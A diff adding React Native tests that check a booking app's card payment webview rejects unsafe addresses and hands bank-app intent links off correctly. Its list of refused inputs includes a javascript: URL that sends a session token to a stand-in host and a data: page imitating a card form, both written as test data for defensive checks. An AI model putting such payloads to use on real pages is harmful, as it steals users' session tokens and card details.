@@ -2,6 +2,7 @@ import { act, fireEvent, screen } from '@testing-library/react-native';
 
 import { flight, segment } from '@/analytics/booking/bookingRecords.fixture';
 import { TicketInfo } from '@/backend/booking/TicketInfo';
+import type { LogErrorOptions } from '@/backend/errors/errorLogging';
 import { RepositoryQueryResult } from '@/backend/gateway/RepositoryQueryResult';
 import { ShareStatus } from '@/backend/share/ShareStatus';
 import { defaultCardReturnAddresses } from '@/booking/engine/summary/BookingSummaryCubit';
@@ -24,6 +25,7 @@ import {
 import { cardPaymentOutcome } from '@/booking/screens/payment/cardPaymentOutcome';
 import { orderDetailsRloc } from '@/booking/screens/payment/OrderDetailsContainer';
 import { ShareCubit, type ShareStreams } from '@/common/share/ShareCubit';
+import { UriLauncher } from '@/common/UriLauncher';
 import { SegmentModel } from '@/domain/flights/SegmentModel';
 import { RouteNames } from '@/domain/routes/RouteNames';
 import { MissedService } from '@/domain/services/MissedService';
@@ -139,6 +141,7 @@ describe('the card page', () => {
 
   it('lets go of the back guard before it leaves on a return reported ahead of any page', async () => {
     const w = new PaymentScreensWorld();
+    w.summary.put(w.summary.state.copyWith({ paymentUrl: 'https://pay.example/card' }));
     const covered: boolean[] = [];
     const holders = {
       ...w.holders,
@@ -160,6 +163,112 @@ describe('the card page', () => {
         .props.onNavigationStateChange({ url: 'https://localhost/fail' }),
     );
     expect(covered).toEqual([false]);
+  });
+});
+
+describe('the addresses of the card page', () => {
+  const PAGE = 'https://pay.example/card?session=S3CR3T';
+  const FALLBACK = 'https://pay.example/no-app';
+
+  async function opened(given: string) {
+    const w = new PaymentScreensWorld();
+    w.summary.put(w.summary.state.copyWith({ paymentUrl: given }));
+    const logged: LogErrorOptions[] = [];
+    const lifecycle = { addEventListener: () => ({ remove: () => undefined }) };
+    await renderWithKit(
+      <>
+        <OnePage>
+          <BookingPaymentScreen
+            holders={w.holders}
+            lifecycle={lifecycle}
+            logError={(_error, options) => logged.push(options)}
+          />
+        </OnePage>
+        <AppSnackBarHost />
+      </>,
+    );
+    await settle();
+    const shown = () => screen.queryByTestId('webview')?.props.source.uri as string | undefined;
+    return { w, logged, shown };
+  }
+
+  const handed: string[] = [];
+  const opener = UriLauncher.opener;
+  beforeEach(() => {
+    handed.length = 0;
+    UriLauncher.opener = { open: async (url) => (handed.push(url), !url.includes('missing')) };
+  });
+  afterEach(async () => {
+    UriLauncher.opener = opener;
+    // The snack bar of one case must not show in the next.
+    await act(() => jest.advanceTimersByTimeAsync(6000));
+  });
+
+  const refused = [
+    ['a script', 'javascript:fetch("https://x.example/?t="+sessionStorage.token)'],
+    ['a page in the address', 'data:text/html,<form>card number</form>'],
+    ['a plain http page', 'http://pay.example/card?session=S3CR3T'],
+    ['an https page with credentials', 'https://user:pass@pay.example/card?session=S3CR3T'],
+  ] as const;
+
+  it.each([
+    ...refused.map(([what, url]) => [`${what}, given first`, 'given', url, 'left'] as const),
+    ...refused.map(([what, url]) => [`${what}, given later`, 'later', url, 'left'] as const),
+    ['an https page, given first', 'given', PAGE, 'loaded'],
+    ['an https page, given later', 'later', 'https://pay.example/2', 'loaded'],
+    [
+      "a bank app's intent address, followed",
+      'followed',
+      'intent://pay/c1#Intent;scheme=bankapp;package=ru.bank.app;end',
+      'handed',
+    ],
+    [
+      "a missing bank app's intent address with an https fallback, followed",
+      'followed',
+      `intent://missing#Intent;scheme=bankapp;S.browser_fallback_url=${encodeURIComponent(FALLBACK)};end`,
+      'fallback',
+    ],
+  ] as const)('%s', async (_what, how, url, outcome) => {
+    const { w, logged, shown } = await opened(how === 'given' ? url : PAGE);
+    let answer: boolean | undefined;
+    if (how === 'later') {
+      await act(async () => w.summary.put(w.summary.state.copyWith({ paymentUrl: url })));
+    }
+    if (how === 'followed') {
+      await act(async () => {
+        answer = screen
+          .getByTestId('webview')
+          .props.onShouldStartLoadWithRequest({ url, isTopFrame: true });
+      });
+      await settle();
+    }
+    if (outcome === 'left') {
+      expect(shown()).not.toBe(url);
+      expect(screen.getByText('Что-то пошло не так')).toBeTruthy();
+      expect(w.moves()).toEqual([`popOrReplace ${RouteNames.bookingSummary}`]);
+      expect(logged).toEqual([
+        {
+          fileName: 'booking_payment_screen',
+          methodName: 'parsedAddress',
+          extra: { url: url.replace(/[?#].*$/, '') },
+        },
+      ]);
+      return;
+    }
+    expect(w.moves()).toEqual([]);
+    expect(logged).toEqual([]);
+    expect(screen.queryByText('Что-то пошло не так')).toBeNull();
+    if (outcome === 'loaded') expect(shown()).toBe(url);
+    if (outcome === 'handed') {
+      expect(answer).toBe(false);
+      expect(handed).toEqual(['bankapp://pay/c1']);
+      expect(shown()).toBe(PAGE);
+    }
+    if (outcome === 'fallback') {
+      expect(answer).toBe(false);
+      expect(handed).toEqual(['bankapp://missing']);
+      expect(shown()).toBe(FALLBACK);
+    }
   });
 });
 
